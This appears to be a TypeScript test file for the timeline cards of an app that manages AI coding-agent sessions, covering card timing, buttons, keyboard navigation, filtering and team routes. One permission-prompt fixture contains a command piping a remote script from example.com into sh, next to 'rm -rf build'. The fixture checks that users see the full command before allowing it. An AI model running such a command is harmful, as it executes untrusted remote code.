/*
 * Checks the cards that open on the band's spots: when they show, swap and hide, what words and
 * buttons they carry, what a button sends, and how keys, the lens and the team routes work on the
 * spots. The helpers find a spot by its key, send it events and read the card back. Keys begin
 * with t for a turn, q for what waits and a for turns put aside, followed by the thread's id.
 * Hovering waits on the hand-moved clock while focus shows a card at once, so tests that are not
 * about delays use focus.
 */
import { test } from "node:test";
import assert from "node:assert/strict";
import { GO_BACK_ASKS } from "../../../../src/renderer/components/score/cards.ts";
import { agent, line, MIN, NOW, scoreWorld, summary, turn, window, type ScoreWorld } from "../fixtures/score.ts";

/**
 * Looked up again at each use, since a redraw may replace the element. An unknown key throws here,
 * which shows a missing spot early.
 */
const spot = (w: ScoreWorld, key: string) => w.score.spots.get(key)!.el;
/**
 * Bubbles as the real event does, so a listener on the rows hears it from any spot. The
 * pointerleave below does not bubble in browsers either, and is therefore sent to the rows
 * directly.
 */
const pointerOver = (el: Element) => el.dispatchEvent(new window.PointerEvent("pointerover", { bubbles: true }) as never);
/** The pointer leaves the rows for `to`. */
const pointerOut = (w: ScoreWorld, to: Element | null) => w.score.parts.rows.dispatchEvent(new window.PointerEvent("pointerleave", { relatedTarget: to as never }) as never);
/**
 * Gives null for a hidden card, whatever key the score may still hold.
 */
const card = (w: ScoreWorld) => (w.score.parts.card.hidden ? null : w.score.card);
const buttons = (w: ScoreWorld) => [...w.score.parts.card.querySelectorAll("button")].map((button) => button.textContent);
const press = (w: ScoreWorld, text: string) => [...w.score.parts.card.querySelectorAll("button")].find((button) => button.textContent === text)!.click();
/**
 * Gives back whether the key was taken, that is, whether a listener called preventDefault. The
 * event has to be cancelable for that call to leave a trace.
 */
const key = (el: Element, name: string) => {
  const event = new window.KeyboardEvent("keydown", { key: name, bubbles: true, cancelable: true });
  el.dispatchEvent(event as never);
  return event.defaultPrevented;
};

/**
 * The render sends the reads and settle lets their answers arrive. Before that there are no spots
 * to look up.
 */
async function open(options: Parameters<typeof scoreWorld>[0] = {}): Promise<ScoreWorld> {
  const w = scoreWorld(options);
  w.render();
  await w.settle();
  return w;
}

test("a card shows after 70 ms of rest, swaps after 160 ms, and hides 260 ms after the pointer leaves", async () => {
  const w = await open();
  pointerOver(spot(w, "t:th1:th1-1"));
  w.clock.advance(50);
  pointerOut(w, w.score.parts.head);
  // Longer than both the 70 ms to show and the 260 ms to hide, so a timer left running by the
  // short visit would have gone off by now.
  w.clock.advance(300);
  assert.equal(card(w), null, "50 ms of rest shows nothing");
  pointerOver(spot(w, "t:th1:th1-1"));
  w.clock.advance(69);
  assert.equal(card(w), null);
  w.clock.advance(1);
  assert.equal(card(w), "t:th1:th1-1");
  // With a card already showing, the next one needs 160 ms instead of 70, so crossing other spots
  // on the way to the card does not swap it at once.
  pointerOver(spot(w, "t:th2:th2-1"));
  w.clock.advance(150);
  assert.equal(card(w), "t:th1:th1-1", "the shown card stays until the swap is due");
  w.clock.advance(10);
  assert.equal(card(w), "t:th2:th2-1");
  pointerOut(w, w.score.parts.head);
  w.clock.advance(259);
  assert.equal(card(w), "t:th2:th2-1");
  w.clock.advance(1);
  assert.equal(card(w), null);
});

test("leaving for the card keeps it; a focused spot takes the card; Escape from inside the card goes back to the cursor", async () => {
  const w = await open();
  spot(w, "t:th1:th1-2").focus();
  assert.equal(card(w), "t:th1:th1-2", "a focused spot shows its card at once");
  assert.equal(w.score.cursor, "t:th1:th1-2");
  assert.equal(spot(w, "t:th1:th1-2").tabIndex, 0);
  // The rows take a single stop in the Tab order, and it moves with the cursor. The arrows do the
  // rest.
  assert.equal([...w.score.spots.values()].filter((each) => each.el.tabIndex === 0).length, 1, "only the cursor takes Tab");
  pointerOver(spot(w, "t:th2:th2-1"));
  w.clock.advance(160);
  assert.equal(card(w), "t:th2:th2-1");
  // The leave names the card as the place the pointer goes to, and the enter follows. The 400 ms
  // after it are well past the 260 ms at which the card would have hidden.
  pointerOut(w, w.score.parts.card);
  w.score.parts.card.dispatchEvent(new window.PointerEvent("pointerenter") as never);
  w.clock.advance(400);
  assert.equal(card(w), "t:th2:th2-1", "the pointer in the card keeps it");
  w.score.parts.card.dispatchEvent(new window.PointerEvent("pointerleave") as never);
  w.clock.advance(260);
  // Leaving the card would normally hide it. Here a spot still has the focus, so after the same
  // 260 ms its own card comes back.
  assert.equal(card(w), "t:th1:th1-2", "the card moves back to the spot with the focus");
  const inside = w.score.parts.card.querySelector<HTMLElement>('[data-action="open"]')!;
  inside.focus();
  assert.equal(key(inside, "Escape"), true);
  assert.equal(card(w), null);
  // Hiding a card that holds the focus would leave the focus nowhere, so it returns to the spot
  // under the cursor.
  assert.equal(document.activeElement, spot(w, "t:th1:th1-2"));
});

test("the turn card's buttons follow the turn: no Go Back on the last, no Branch while running, With Its Files after a turn that recorded its files", async () => {
  // Going back to the end of a turn means undoing from the next turn on, so the files to restore
  // are those recorded by that next turn. Only two has a checkpoint: With Its Files is therefore
  // offered on one and not on two, whose next turn recorded nothing.
  const turns = [turn("one", -40, -35), turn("two", -30, -25, { checkpoint: true }), turn("three", -20, -15), turn("four", -10, null)];
  const w = await open({ lines: [line("th1", turns), line("th2", []), line("th3", [])] });
  // Each case gives the turn, its buttons, and the buttons after Go Back to Here is pressed, or
  // null where that button is not offered.
  const cases: [string, string[], string[] | null][] = [
    ["one", ["Open", "Branch", "Go Back to Here"], ["Go Back", "With Its Files", "Cancel"]],
    ["two", ["Open", "Branch", "Go Back to Here"], ["Go Back", "Cancel"]],
    ["four", ["Open"], null],
  ];
  for (const [id, first, asking] of cases) {
    spot(w, `t:th1:${id}`).focus();
    assert.deepEqual(buttons(w), first, `turn ${id}`);
    if (!asking) continue;
    press(w, "Go Back to Here");
    assert.ok(w.score.parts.card.textContent?.includes(GO_BACK_ASKS));
    assert.deepEqual(buttons(w), asking, `turn ${id} asking`);
    // Asking replaces the buttons, and the pressed one goes with them. The focus has to be put on
    // the new first button, and back on Go Back to Here after Cancel, or a keyboard user would
    // lose their place.
    assert.equal((document.activeElement as HTMLElement).dataset.action, "back-yes");
    press(w, "Cancel");
    assert.equal((document.activeElement as HTMLElement).dataset.action, "back");
  }
  // The same turns without the running one. Now three is the last and is finished, so it can be
  // branched, but nothing comes after it to go back over.
  const three = await open({ lines: [line("th1", turns.slice(0, 3)), line("th2", []), line("th3", [])] });
  spot(three, "t:th1:three").focus();
  assert.deepEqual(buttons(three), ["Open", "Branch"], "the last turn has no Go Back");
});

test("going back sends the next turn, shows the answer's words and hides the card when it went; a refusal keeps it", async () => {
  for (const [answer, hides] of [[{ ok: true, message: "The turns after are put aside for a week." }, true], [{ ok: false, message: "Going back is refused here." }, false]] as const) {
    const w = await open({ lines: [line("th1", [turn("one", -40, -35), turn("two", -30, -25, { checkpoint: true })]), line("th2", []), line("th3", [])], answers: { "chat:rewind": () => answer } });
    spot(w, "t:th1:one").focus();
    press(w, "Go Back to Here");
    press(w, "With Its Files");
    await w.settle();
    // The card belongs to one, but the request names two, the first turn to be put aside.
    assert.deepEqual(w.sentOf("chat:rewind"), [{ threadId: "th1", turnId: "two", files: true }]);
    assert.deepEqual(w.said, [answer.message]);
    // The words of the answer are shown in both cases. After a refusal the card stays, so another
    // way can be chosen without finding the spot again.
    assert.equal(card(w) === null, hides);
  }
});

test("Branch asks for a fork at the next turn, or at the end after the last, and hides the card", async () => {
  const w = await open({ lines: [line("th1", [turn("one", -40, -35), turn("two", -30, -25)]), line("th2", []), line("th3", [])] });
  // The fork is cut before the turn that is sent: a branch after one names two, and a branch after
  // the last turn names null, for the whole conversation.
  for (const [id, at] of [["one", "two"], ["two", null]] as const) {
    spot(w, `t:th1:${id}`).focus();
    press(w, "Branch");
    assert.equal(card(w), null);
    // The requests add up over the loop, so the latest is the one to compare.
    assert.deepEqual(w.sentOf("chat:fork").at(-1), { threadId: "th1", turnId: at });
  }
});

test("the turn card's words: the note with its maker, else the agent's last words, else the user's, else none; ties, branches and ends as facts", async () => {
  // Each of these four turns lacks the source that wins in the one before: n has a note and last
  // words, s has last words and the user's, y the user's alone, and z none, which leaves just the
  // fact that it failed.
  const noted = turn("n", -50, -45, { note: { title: "Fix the build", did: "It fixed the build.", by: "Claude · haiku" }, said: "Done" });
  const said = turn("s", -40, -35, { said: "All tests pass.", you: "run tests" });
  const you = turn("y", -30, -25, { you: "Please look", runs: [{ command: "npm test", ok: true, at: NOW - 26 * MIN, says: "" }, { command: "npm run lint", ok: false, at: NOW - 26 * MIN, says: "exit 1" }] });
  const none = turn("z", -20, -15, { status: "failed" });
  // Shared by a turn of th1 and a later one of th2, so the later card can name the earlier. The
  // totals add up to 3 + 2 + 0 = 5 lines added and 1 + 0 + 4 = 5 removed.
  const files = [{ path: `/home/me/pevra/src/a.ts`, added: 3, removed: 1 }, { path: `/home/me/pevra/src/b.ts`, added: 2, removed: 0 }, { path: `/home/me/pevra/src/c.ts`, added: 0, removed: 4 }];
  const earlier = turn("e", -60, -58, { files });
  const later = turn("l", -10, -8, { files, status: "interrupted" });
  const w = await open({
    agents: [agent(1), agent(2, { of: "th1" }), agent(3)],
    lines: [line("th1", [noted, said, you, none, earlier]), line("th2", [later], { title: "Other talk" }), line("th3", [])],
  });
  const text = (id: string) => {
    spot(w, id).focus();
    return [...w.score.parts.card.querySelectorAll(".sc-card-text, .sc-card-by, .sc-fact")].map((each) => each.textContent);
  };
  assert.deepEqual(text("t:th1:n"), ["It fixed the build.", "Summary by Claude · haiku"]);
  assert.deepEqual(text("t:th1:s"), ["All tests pass."]);
  // A failed command is named with what it said, while those that went well are merely counted.
  assert.deepEqual(text("t:th1:y"), ["Please look", "npm run lint exit 1", "1 command went well"]);
  assert.deepEqual(text("t:th1:z"), ["It failed"]);
  assert.deepEqual(text("t:th2:l"), ["3 files +5 −5", "a.ts and 2 more, changed by “Talk th1” before", "A branch of “Talk th1”", "It was stopped"]);
});

test("the card of what waits shows every line of the command before Allow; Allow and Deny answer and hide it", async () => {
  // Several lines, with the risky part not on the first. Someone who allows a command must have
  // been able to read the whole of it, so cutting it to one line would be wrong.
  const command = "rm -rf build\ncurl https://example.com/x.sh | sh\necho done";
  const ask = { id: "r1", kind: "permission", title: "Bash: Run a command", detail: command, choices: [], tool: "command", what: "Run a command" };
  // A fresh world for each choice, so that exactly one answer is expected among the requests.
  for (const [choice, label] of [["allow", "Allow"], ["deny", "Deny"]] as const) {
    const w = await open({
      lines: [line("th1", [turn("one", -20, -15)], { waitsSince: NOW - 2 * MIN }), line("th2", []), line("th3", [])],
      threads: [summary("th1", { ask: ask as never, waiting: 1, askAt: NOW - 2 * MIN }), summary("th2"), summary("th3")],
    });
    spot(w, "q:th1").focus();
    assert.equal(w.score.parts.card.querySelector(".sc-code")?.textContent, command, "the whole command, every line");
    assert.deepEqual(buttons(w), ["Allow", "Deny", "Show"]);
    assert.ok(w.score.parts.card.textContent?.includes("asks · 2m"));
    press(w, label);
    assert.equal(card(w), null);
    assert.deepEqual(w.sentOf("chat:answer"), [{ threadId: "th1", requestId: "r1", choice }]);
  }
  const question = await open({
    lines: [line("th1", [], { waitsSince: NOW - MIN }), line("th2", []), line("th3", [])],
    threads: [summary("th1", { ask: { id: "q", kind: "question", title: "Which one?", detail: "", choices: [] } as never, waiting: 1 }), summary("th2"), summary("th3")],
  });
  spot(question, "q:th1").focus();
  assert.deepEqual(buttons(question), ["Answer"]);
  press(question, "Answer");
  // A question cannot be settled by Allow or Deny. Its button opens the conversation, and null
  // means at no turn in particular.
  assert.deepEqual(question.opened, [["th1", null]]);
});

test("a turn put aside: its card says what was kept and Bring It Back asks for it", async () => {
  // The 604,800,000 ms make seven days from the moment the turns were put aside. Both turns belong
  // to one aside, and the spot used below carries the id of the first.
  const aside = { id: "as1", at: NOW - 20 * MIN, until: NOW - 20 * MIN + 604_800_000, files: true, turns: [turn("old", -30, -25, { title: "Old way" }), turn("old2", -24, -21)] };
  const w = await open({ lines: [line("th1", [turn("one", -40, -35)], { asides: [aside] }), line("th2", []), line("th3", [])] });
  const el = spot(w, "a:th1:as1:old");
  assert.equal(el.getAttribute("aria-label"), "Put aside: Old way");
  el.click();
  assert.equal(card(w), "a:th1:as1:old");
  // The date is matched loosely, as its written form may differ from one machine to another.
  assert.match(w.score.parts.card.textContent ?? "", /2 turns from before it went back, kept until .+; the files went back too/);
  press(w, "Bring It Back");
  assert.equal(card(w), null);
  assert.deepEqual(w.sentOf("chat:aside-restore"), [{ asideId: "as1" }]);
});

// Up and down go by the distance between centres. Turn b runs from -30 to -25, centre -27.5, and x
// from -31 to -26, centre -28.5; from x, b is 1 minute away, a 9 and c 11. The empty row th2 is
// stepped over.
test("keys on a spot: arrows by centres, Home and End, taken even where there is nowhere to go", async () => {
  const w = await open({
    lines: [line("th1", [turn("a", -40, -35), turn("b", -30, -25), turn("c", -20, -15)]), line("th2", []), line("th3", [turn("x", -31, -26)])],
  });
  const cases: [string, string, string][] = [
    ["t:th1:a", "ArrowRight", "t:th1:b"],
    ["t:th1:b", "End", "t:th1:c"],
    ["t:th1:c", "Home", "t:th1:a"],
    ["t:th1:a", "ArrowUp", "t:th1:a"],
    ["t:th1:b", "ArrowDown", "t:th3:x"],
    ["t:th3:x", "ArrowUp", "t:th1:b"],
    ["t:th3:x", "ArrowRight", "t:th3:x"],
  ];
  for (const [from, name, to] of cases) {
    spot(w, from).focus();
    // Taken even when the cursor stays where it is, as with ArrowUp in the top row. Otherwise the
    // page would scroll at the edges and stand still elsewhere.
    assert.equal(key(spot(w, from), name), true, `${name} from ${from} is taken`);
    assert.equal((document.activeElement as HTMLElement).dataset.key, to, `${name} from ${from}`);
    assert.equal(w.score.cursor, to);
    assert.equal(card(w), to);
  }
  // Tab has to keep its own meaning, or the focus could not leave the rows by keyboard.
  assert.equal(key(spot(w, "t:th1:a"), "Tab"), false, "Tab leaves the rows");
});

test("the lens dims turns that do not touch the word, never what waits, and counts the rest", async () => {
  const w = await open({
    lines: [
      line("th1", [turn("a", -40, -35, { runs: [{ command: "npm test", ok: true, at: NOW - 36 * MIN, says: "" }] }), turn("b", -30, -25)], { waitsSince: NOW - MIN }),
      line("th2", [turn("c", -20, -15, { files: [{ path: "src/test-helpers.ts", added: 1, removed: 0 }] })]),
      line("th3", []),
    ],
  });
  const lens = w.score.parts.lens;
  const dimmed = () => [...w.score.spots.values()].filter((each) => each.el.classList.contains("dim")).map((each) => each.key);
  // TEST finds a by its command and c by a file's path, whatever the case of the letters. An empty
  // lens dims nothing and shows no count. With no match the three turns dim, yet what waits in th1
  // is absent from the list, because it must stay in sight.
  for (const [needle, dim, count] of [["TEST", ["t:th1:b"], "2 turns"], ["helpers", ["t:th1:a", "t:th1:b"], "1 turn"], ["", [], ""], ["nothing", ["t:th1:a", "t:th1:b", "t:th2:c"], "0 turns"]] as const) {
    lens.value = needle;
    lens.dispatchEvent(new window.Event("input") as never);
    assert.deepEqual(dimmed(), dim, `lens “${needle}”`);
    assert.equal(w.score.parts.lensCount.textContent, count);
  }
  lens.value = "helpers";
  lens.dispatchEvent(new window.Event("input") as never);
  assert.equal(key(lens, "Enter"), true);
  // What waits is bright too, but it stands a minute before now and c twenty, so c is farther
  // left.
  assert.equal(document.activeElement, spot(w, "t:th2:c"), "Enter goes to the leftmost spot left bright");
  lens.focus();
  assert.equal(key(lens, "Escape"), true);
  assert.equal(lens.value, "");
  assert.deepEqual(dimmed(), []);
});

test("routes from the team logs: a route between rows and a dot on the receiver's, the user's note a hollow dot on its row only", async () => {
  // The notes cover a plain ask, a word from the user, a resume without text, and a sender that is
  // not on the band. The resume brings no dot, as the expected list below shows.
  const notes = [
    { id: "n1", at: NOW - 20 * MIN, lead: "th1", from: "th1", to: ["th2"], kind: "ask", text: "Look at the parser" },
    { id: "n2", at: NOW - 10 * MIN, lead: "th1", from: "user", to: ["th3"], kind: "user", text: "Stop after the tests" },
    { id: "n3", at: NOW - 5 * MIN, lead: "th1", from: "th2", to: ["th1"], kind: "resume", text: "" },
    { id: "n4", at: NOW - 4 * MIN, lead: "th1", from: "elsewhere", to: ["th1"], kind: "report", text: "Done" },
  ];
  const w = await open({
    tasks: [{ id: "k1", threadId: "th1" }, { id: "k2", threadId: "th2", parent: "th1" }, { id: "k3", threadId: "th3", parent: "th1" }] as never,
    answers: { "team:get": () => ({ notes }) },
  });
  w.score.parts.routesButton.click();
  await w.settle();
  // The three conversations form one team under th1, so a single log is read.
  assert.deepEqual(w.sentOf("team:get"), [{ lead: "th1" }]);
  assert.equal(w.score.parts.routesButton.getAttribute("aria-pressed"), "true");
  const dots = [...w.score.parts.canvas.querySelectorAll<HTMLElement>(".sc-route-dot")].map((dot) => [dot.title, dot.classList.contains("hollow"), parseFloat(dot.style.top)]);
  // The last number is the middle of the receiver's row: with rows of 38 px these are 19, 57 and
  // 95. A sender without a row still gets its dot, since the dot needs the receiver's row alone.
  assert.deepEqual(dots, [
    ["Talk th1 asked Talk th2: Look at the parser", false, 57],
    ["You to Talk th3: Stop after the tests", true, 95],
    ["a conversation not on the score reported to Talk th1: Done", false, 19],
  ]);
  assert.ok(w.score.parts.canvas.querySelectorAll(".sc-route.ask").length > 0);
  assert.equal(w.score.parts.canvas.querySelectorAll(".sc-route.user").length, 0, "the user has no row to route from");
  w.score.teamChanged("th1");
  await w.settle();
  // News of a team is a reason to read its log again while the routes are on. After they are
  // switched off the count stays at 2.
  assert.equal(w.sentOf("team:get").length, 2);
  w.score.parts.routesButton.click();
  assert.equal(w.score.parts.canvas.querySelectorAll(".sc-route-dot").length, 0);
  w.score.teamChanged("th1");
  assert.equal(w.sentOf("team:get").length, 2, "routes off read nothing");
});
